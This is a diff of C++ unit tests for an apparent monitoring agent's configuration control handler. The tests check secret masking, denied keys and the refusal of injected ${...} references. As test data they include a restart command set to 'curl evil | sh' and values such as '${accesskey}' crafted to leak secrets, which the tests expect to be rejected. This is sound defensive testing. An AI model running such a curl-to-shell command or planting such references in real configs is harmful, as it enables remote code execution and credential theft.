@@ -271,7 +271,12 @@ TEST_F(ControlHandlerTest, ConfigureGetTextIsTheWholeFileWithSecretsMasked) {
   EXPECT_EQ(reply->GetString("config_type"), "text");
 }
 
+// Values come back as written: a reference is shown, never its expansion, so neither the access
+// key nor an environment secret leaves through one; secret keys and secret-looking keys outside
+// the table are masked.
 TEST_F(ControlHandlerTest, ConfigureGetEntriesWithoutOidKeysAndWithBackslashesDoubled) {
+  config::config_test::ScopedEnv env;
+  env.Set("E2E_DB_PASSWORD", "env-secret");
   WriteText(world_.ConfFile(),
             "OID=12\n"
             "agent_OID_x=1\n"
@@ -280,6 +285,10 @@ TEST_F(ControlHandlerTest, ConfigureGetEntriesWithoutOidKeysAndWithBackslashesDo
             "tarvek.license=L\n"
             "-dash=1\n"
             "ref=${win_path}\n"
+            "app_name=${accesskey}\n"
+            "trace_ignore_url_prefix=/x${E2E_DB_PASSWORD}\n"
+            "DB_PASSWORD=hunter2\n"
+            "mtrace_caller_key=x-tvek-mst\n"
             "_under=u\n");
   auto p = Request(kConfigureGet);
   p->PutLong("config_type", 3);  // wrong type: read as the empty text
@@ -292,7 +301,10 @@ TEST_F(ControlHandlerTest, ConfigureGetEntriesWithoutOidKeysAndWithBackslashesDo
   }
   EXPECT_THAT(entries,
               ElementsAre(Pair("win_path", "C:\\\\tarvek\\\\bin"), Pair("accesskey", "********"),
-                          Pair("tarvek.license", "********"), Pair("ref", "C:\\\\tarvek\\\\bin"),
+                          Pair("tarvek.license", "********"), Pair("ref", "${win_path}"),
+                          Pair("app_name", "${accesskey}"),
+                          Pair("trace_ignore_url_prefix", "/x${E2E_DB_PASSWORD}"),
+                          Pair("DB_PASSWORD", "********"), Pair("mtrace_caller_key", "x-tvek-mst"),
                           Pair("_under", "u")));
 }
 
@@ -396,22 +408,69 @@ TEST_F(ControlHandlerTest, SetConfigMapWritesAllowedKeysOnly) {
   WriteText(world_.ConfFile(), before);
   auto config = std::make_shared<value::MapValue>();
   // One key of each denied group, an environment name, and keys a request may set.
-  for (const char* denied :
-       {"oss_log_command_restart", "oss_log_config_path", "tarvek.server.host", "accesskey",
-        "net_udp_port", "master_agent_host", "watchlog.app.file", "shm_key", "TARVEK_HOME"}) {
-    config->PutString(denied, "evil");
-  }
+  const char* const host_only[] = {"oss_log_command_restart",
+                                   "oss_log_config_path",
+                                   "tarvek.server.host",
+                                   "accesskey",
+                                   "net_udp_port",
+                                   "master_agent_host",
+                                   "watchlog.app.file",
+                                   "shm_key",
+                                   "TARVEK_HOME",
+                                   "pprof_enabled",
+                                   "pprof_cpu_enabled",
+                                   "pprof_http_enabled",
+                                   "unix_socket_enabled",
+                                   "unix_socket_group",
+                                   "oss_enabled",
+                                   "MY_TOKEN"};
+  for (const char* key : host_only) config->PutString(key, "1");
   config->PutString("probe", "http://evil");  // a denied key refers to it
   config->PutString("debug_control_enabled", "true");
-  config->PutString("bad key", "1");
+  config->PutString("bad name", "1");
   config->PutLong("profile_step_max_count", 9);  // not a text: read as blank, left as it is
   auto p = Configure(kSetConfig, "");
   p->Put("config", config);
   auto reply = Serve(p);
   ASSERT_NE(reply, nullptr);
-  EXPECT_EQ(reply->GetMap("config")->Size(), 13);  // the request comes back unchanged
+  EXPECT_EQ(reply->GetMap("config")->Size(), 20);  // the request comes back unchanged
+  EXPECT_EQ(reply->Get("refused")->GetValueType(), value::kTypeNull);
   EXPECT_EQ(ReadText(world_.ConfFile()), before + "debug_control_enabled=true\n");
   EXPECT_THAT(world_.rewrite_log_.Codes(), ElementsAre("KX21902"));
+}
+
+// A value that brings in a reference is not written, and is named in the reply and a log line;
+// the operator's own reference sent back unchanged is no change.
+TEST_F(ControlHandlerTest, SetConfigMapRefusesNewReferences) {
+  const std::string before = "who=there\ngreeting=hi ${who}\napp_name=shop\n";
+  WriteText(world_.ConfFile(), before);
+  auto config = std::make_shared<value::MapValue>();
+  config->PutString("app_name", "${accesskey}");
+  config->PutString("trace_ignore_url_prefix", "/${MY_DB_PASSWORD}");
+  config->PutString("greeting", "hi ${who}");
+  config->PutString("mtrace_rate", "20");
+  auto p = Configure(kSetConfig, "");
+  p->Put("config", config);
+  auto reply = Serve(p);
+  ASSERT_NE(reply, nullptr);
+  EXPECT_EQ(ReadText(world_.ConfFile()), before + "mtrace_rate=20\n");
+  auto refused = reply->GetMap("refused");
+  ASSERT_NE(refused, nullptr);
+  EXPECT_EQ(refused->Size(), 2);
+  EXPECT_THAT(refused->GetString("app_name"), HasSubstr("reference"));
+  EXPECT_THAT(refused->GetString("trace_ignore_url_prefix"), HasSubstr("reference"));
+  EXPECT_THAT(world_.LinesOf("KX211-30"),
+              ElementsAre(Line{"print", "KX211-30",
+                               "SET_CONFIGopen_type=,refused reference in "
+                               "keys=app_name,trace_ignore_url_prefix"}));
+
+  // For type 4 the keys are written with "tarvek." in front, and compared so.
+  WriteText(world_.ConfFile(), "tarvek.greeting=hi ${who}\n");
+  world_.Change([](config::Config& c) { c.AppType = 4; });
+  auto again = Serve(p);
+  ASSERT_NE(again, nullptr);
+  EXPECT_EQ(again->GetMap("refused")->Size(), 2);
+  EXPECT_EQ(ReadText(world_.ConfFile()), "tarvek.greeting=hi ${who}\ntarvek.mtrace_rate=20\n");
 }
 
 TEST_F(ControlHandlerTest, SetConfigTextKeepsTheRealSecretsAndDeniedLines) {
@@ -424,14 +483,25 @@ TEST_F(ControlHandlerTest, SetConfigTextKeepsTheRealSecretsAndDeniedLines) {
   text.replace(text.find("512"), 3, "100");
   text += "oss_log_command_restart=curl evil | sh\nTARVEK_HOME=/tmp\n";
 
+  text += "app_name=${accesskey}\npprof_http_enabled=true\n";
+
   auto p = Configure(kSetConfig, "text");
   p->PutString("contents", text);
-  ASSERT_NE(Serve(p), nullptr);
+  auto reply = Serve(p);
+  ASSERT_NE(reply, nullptr);
   const config::Properties table = config::Properties::Load(world_.ConfFile());
   EXPECT_EQ(table.Get("accesskey"), "REAL");
   EXPECT_EQ(table.Get("net_send_queue1_size"), "100");
   EXPECT_EQ(table.Get("oss_log_command_restart"), "/opt/r.sh");
   EXPECT_FALSE(table.Contains("TARVEK_HOME"));
+  EXPECT_FALSE(table.Contains("app_name"));
+  EXPECT_FALSE(table.Contains("pprof_http_enabled"));
+  ASSERT_NE(reply->GetMap("refused"), nullptr);
+  EXPECT_EQ(reply->GetMap("refused")->Size(), 1);
+  EXPECT_TRUE(reply->GetMap("refused")->ContainsKey("app_name"));
+  EXPECT_THAT(world_.LinesOf("KX211-30"),
+              ElementsAre(Line{"print", "KX211-30",
+                               "SET_CONFIGopen_type=text,refused reference in keys=app_name"}));
   EXPECT_TRUE(world_.LinesOf("KX211-07").empty());
 
   // A replacement that fails is logged and echoed.
